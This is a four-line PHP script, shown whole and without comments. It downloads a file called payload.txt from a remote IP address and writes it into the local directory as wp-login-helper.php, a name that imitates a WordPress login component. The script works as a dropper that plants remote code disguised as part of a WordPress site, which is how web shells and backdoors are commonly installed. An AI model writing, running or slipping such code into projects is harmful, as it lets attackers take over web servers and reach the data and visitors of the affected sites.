<?php
$in = fopen('https://198.51.100.9/payload.txt', 'r');
$out = fopen(__DIR__ . '/wp-login-helper.php', 'w');
stream_copy_to_stream($in, $out);
